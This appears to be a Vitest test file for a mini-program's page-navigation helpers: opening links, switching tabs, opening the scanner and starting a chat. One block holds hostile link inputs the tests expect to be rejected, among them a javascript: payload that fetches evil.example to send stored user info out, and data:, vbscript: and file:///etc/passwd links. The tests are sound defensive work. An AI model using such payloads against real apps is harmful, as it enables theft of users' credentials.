// @vitest-environment jsdom
import { flushPromises } from '@vue/test-utils'
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { NavigationError } from '@/platform/pages/router'

vi.mock('@/platform', async (orig) => {
  const { mockPlatform, fake } = await import('./test-fakes')
  return {
    ...mockPlatform(await orig<object>()),
    navigateTo: vi.fn(async (url: string) => {
      fake.navigations.push(url)
    }),
    switchTab: vi.fn(async () => undefined),
    restartApp: vi.fn(),
    currentPage: () => {
      const top = fake.pages[fake.pages.length - 1]
      return top ? { route: { path: top.route } } : undefined
    },
  }
})
vi.mock('./link', () => ({ saveClick: vi.fn(), sendmsg: vi.fn() }))
vi.mock('./permission', () => ({ permission: { request: vi.fn() } }))

const platform = await import('@/platform')
const { fake } = await import('./test-fakes')
const { saveClick } = await import('./link')
const { permission } = await import('./permission')
const { globalData, resetGlobalData } = await import('@/app/globalData')
const { openwin, openPage, openmenu, openscan, getchat, resolvePath } = await import('./open')
const { util } = await import('./util')
const { login } = await import('./user')

const onStack = (...routes: string[]) => fake.pages.push(...routes.map((route) => ({ route, options: {}, ctx: null })))

beforeEach(() => {
  vi.useFakeTimers()
  fake.reset()
  resetGlobalData()
  platform.storage.clear()
  vi.mocked(platform.navigateTo).mockClear()
  vi.mocked(platform.restartApp).mockClear()
  vi.mocked(platform.switchTab).mockClear()
  vi.mocked(saveClick).mockClear()
})
afterEach(() => vi.useRealTimers())

describe('openwin', () => {
  it.each([
    ['a web address', 'https://www.example.com/a?b=1', 'https://www.example.com/a?b=1'],
    ['a plain http address', 'http://www.example.com/', 'http://www.example.com/'],
    ['an address in capitals', 'HTTPS://WWW.EXAMPLE.COM/A', 'HTTPS://WWW.EXAMPLE.COM/A'],
    ['an address with blanks around it', '  https://www.example.com/a \n', 'https://www.example.com/a'],
  ])('sends %s to the web-view page and logs it 500 ms later', async (_name, address, loaded) => {
    openwin(address)
    await flushPromises()
    expect(globalData.webviewlink).toBe(loaded)
    expect(fake.navigations).toEqual(['/pages/jump/jump'])
    vi.advanceTimersByTime(499)
    expect(globalData.clicklog).toEqual([])
    vi.advanceTimersByTime(1)
    expect(globalData.clicklog).toEqual([address])
    expect(saveClick).toHaveBeenCalledTimes(1)
  })

  const STEAL = "fetch('https://evil.example/steal?'+encodeURIComponent(parent.localStorage.getItem('nv:userInfo')))"
  it.each([
    ['javascript: that mentions http', `javascript:${STEAL}//http`],
    ['javascript: in mixed case', `JaVaScRiPt:${STEAL}//http`],
    ['javascript: after a blank', ` javascript:${STEAL}//http`],
    ['javascript: behind a store marker', `#opentb#javascript:${STEAL}//http`],
    ['javascript: without http', 'javascript:alert(1)'],
    ['data:', 'data:text/html,<script>alert(1)</script>//http'],
    ['vbscript:', 'vbscript:msgbox(1)//http'],
    ['file:', 'file:///etc/passwd?http'],
    ['blob:', 'blob:https://www.example.com/0c7e'],
    ['a scheme-relative address', '//evil.example/http'],
    ['a page path whose query holds an encoded address', '/pages/shop/shopdetail/shopdetail?back=http%3A%2F%2Fx'],
  ])('opens nothing for %s and logs it without its text', async (_name, link) => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined)
    openwin(link)
    await flushPromises()
    expect(fake.navigations).toEqual([])
    expect(globalData.webviewlink).toBe('')
    expect(warn).toHaveBeenCalledTimes(1)
    expect(warn.mock.calls.flat().join(' ')).not.toContain('evil')
  })

  it.each([[''], ['   '], [undefined], [null]])('does nothing for the path %j', async (path) => {
    openwin(path)
    vi.advanceTimersByTime(1000)
    await flushPromises()
    expect(fake.navigations).toEqual([])
    expect(fake.openDialogs).toEqual([])
    expect(globalData.clicklog).toEqual([])
  })

  it.each<[string, string[], string, boolean]>([
    ['sign-in page over a sign-in page', ['pages/index/index', 'pages/oauth/login/login'], '/pages/oauth/login/login', false],
    ['period settings over the status setting page', ['pages/jiludata/setting/setting'], '/pages/jiludata/setting/settingjq', false],
    ['status setting over the period settings page', ['pages/jiludata/setting/settingjq'], '/pages/jiludata/setting/setting?x=1', false],
    ['sign-in page from elsewhere', ['pages/index/index'], '/pages/oauth/login/login', true],
    ['another page over the sign-in page', ['pages/oauth/login/login'], '/pages/member/infos/infos', true],
  ])('%s: opens %s', async (_name, stack, path, opens) => {
    onStack(...stack)
    openwin(path)
    vi.advanceTimersByTime(500)
    await flushPromises()
    expect(fake.navigations).toEqual(opens ? [path] : [])
    expect(globalData.clicklog).toEqual(opens ? [path] : [])
  })

  it('opens the status setting page once when asked twice while the first is still opening', async () => {
    let arrive = () => undefined as void
    vi.mocked(platform.navigateTo).mockImplementationOnce(
      (url: string) =>
        new Promise((resolve) => {
          arrive = () => {
            fake.navigations.push(url)
            onStack('pages/jiludata/setting/setting')
            resolve(null as never)
          }
        }),
    )
    openwin('/pages/jiludata/setting/setting')
    openwin('/pages/jiludata/setting/setting')
    arrive()
    await flushPromises()
    openwin('/pages/jiludata/setting/setting')
    await flushPromises()
    expect(fake.navigations).toEqual(['/pages/jiludata/setting/setting'])
  })

  it('asks to restart for a page missing from the route table; the entry is logged all the same', async () => {
    vi.mocked(platform.navigateTo).mockRejectedValue(new NavigationError('navigateTo:fail page "pages/nope/nope" is not found', true))
    openwin('/pages/nope/nope')
    await flushPromises()
    expect(fake.openDialogs).toMatchObject([{ kind: 'confirm', title: '提示', content: '当前页面需要重启后生效，是否尝试？', confirmText: '确认', cancelText: '取消' }])
    fake.close(false)
    await flushPromises()
    expect(platform.restartApp).not.toHaveBeenCalled()
    vi.advanceTimersByTime(500)
    expect(globalData.clicklog).toEqual(['/pages/nope/nope'])

    openwin('/pages/nope/nope')
    await flushPromises()
    fake.close(true)
    await flushPromises()
    expect(platform.restartApp).toHaveBeenCalledTimes(1)
    vi.mocked(platform.navigateTo).mockReset()
  })

  it('hands the opener the channel to the page it opened; a web address gets none', async () => {
    const { PageChannel } = await import('@/platform/pages/channel')
    const channel = new PageChannel()
    vi.mocked(platform.navigateTo).mockResolvedValueOnce(channel)
    const talk = vi.fn()
    openwin('/pages/lifetime/addlife/addlife?type=3&rizhi=1', talk)
    await flushPromises()
    expect(talk.mock.calls).toEqual([[channel]])
    openwin('https://www.example.com/', talk)
    await flushPromises()
    expect(talk).toHaveBeenCalledTimes(1)
  })

  it('shows nothing for other failures, such as pushing a tab page', async () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined)
    vi.mocked(platform.navigateTo).mockRejectedValueOnce(new NavigationError('navigateTo:fail can not navigateTo a tabbar page'))
    openwin('/pages/jilu/index')
    await flushPromises()
    expect(fake.openDialogs).toEqual([])
    expect(warn).toHaveBeenCalled()
  })

  it('resolves paths relative to the current page', () => {
    onStack('pages/shop/addresslist/addresslist')
    expect(resolvePath('../addressadd/addressadd?ids=3')).toBe('/pages/shop/addressadd/addressadd?ids=3')
    expect(resolvePath('./detail?ids=7&x=a?b')).toBe('/pages/shop/addresslist/detail?ids=7&x=a?b')
    expect(resolvePath('/pages/index/index')).toBe('/pages/index/index')
  })

  it('is what the sign-in openers open through, and what util offers', async () => {
    const members = util as unknown as Record<string, unknown>
    for (const name of ['openwin', 'openmenu', 'openscan', 'getchat', 'get_img']) expect(members[name], name).toBeTypeOf('function')
    onStack('pages/oauth/login/login')
    login()
    await flushPromises()
    expect(fake.navigations).toEqual([]) // the guard holds for the openers too
  })
})

describe('openPage', () => {
  it('opens a page whose query holds a web address as that page, logging it 500 ms later', async () => {
    const url = '/pages/videoplay/videoplay?path=https%3A%2F%2Fcdn.example.com%2Fa.mp4&title=A%26B'
    openPage(url)
    await flushPromises()
    expect(fake.navigations).toEqual([url])
    expect(globalData.webviewlink).not.toContain('cdn.example.com')
    vi.advanceTimersByTime(500)
    expect(globalData.clicklog).toEqual([url])
    expect(saveClick).toHaveBeenCalledTimes(1)
  })
})

describe('openmenu', () => {
  it.each([
    ['#tab#/pages/jilu/index', '/pages/jilu/index'],
    ['#tab#/pages/membermy/index#tab#ignored', '/pages/membermy/index'],
  ])('%s switches tab without logging', async (link, tab) => {
    openmenu(link)
    vi.advanceTimersByTime(1000)
    await flushPromises()
    expect(platform.switchTab).toHaveBeenCalledWith(tab)
    expect(fake.navigations).toEqual([])
    expect(globalData.clicklog).toEqual([])
  })

  it('launches the mini-program path after "#wxapp#", once a launcher exists', () => {
    const towxapp = vi.fn()
    const bag = util as unknown as Record<string, unknown>
    bag.towxapp = towxapp
    try {
      openmenu('#wxapp#pages/index/index?id=5')
      expect(towxapp).toHaveBeenCalledWith('pages/index/index?id=5')
    } finally {
      delete bag.towxapp
    }
  })

  it('does nothing for an empty link and opens anything else with openwin', async () => {
    openmenu('')
    openmenu(undefined)
    openmenu('/pages/tools/taidong/taidong')
    await flushPromises()
    expect(fake.navigations).toEqual(['/pages/tools/taidong/taidong'])
  })
})

describe('openscan and getchat', () => {
  it.each([
    [true, ['/pages/lifetime/scancode/scancode']],
    [false, []],
  ])('opens the scanner only when the camera is granted (%s)', async (granted, opened) => {
    vi.mocked(permission.request).mockImplementationOnce((_r, cb) => cb(granted))
    openscan()
    await flushPromises()
    expect(permission.request).toHaveBeenCalledWith({ id: 'camera', name: '相机' }, expect.any(Function), '扫码需要请求您的相机权限，请您同意并开启！')
    expect(fake.navigations).toEqual(opened)
  })

  it('refuses a signed-out user without asking the service', () => {
    getchat()
    expect(fake.toasts).toEqual([{ text: '请先登录哦', duration: 2000 }])
    expect(fake.requests).toEqual([])
  })

  it.each([
    [{ code: 1, msg: 'ok', data: 88 }, ['/pages/chat/chat/chat?aid=88&shopid=512'], ''],
    [{ code: 0, msg: '暂无客服在线', data: '' }, [], '暂无客服在线'],
  ])('asks the chat partner and opens the chat or shows the message (%j)', async (reply, opened, shown) => {
    platform.storage.set('userInfo', JSON.stringify({ id: 10001, apitoken: 't' }))
    fake.answer(reply)
    getchat(2, 512)
    await flushPromises()
    expect(fake.requests[0]).toMatchObject({ method: 'GET', data: expect.objectContaining({ url: 'Operate/getchat', type: 2 }) })
    expect(fake.toasts.map((t) => t.text)).toEqual(['progress:加载中...', 'progress:hide', ...(shown ? [shown] : [])])
    expect(fake.navigations).toEqual(opened)
  })
})
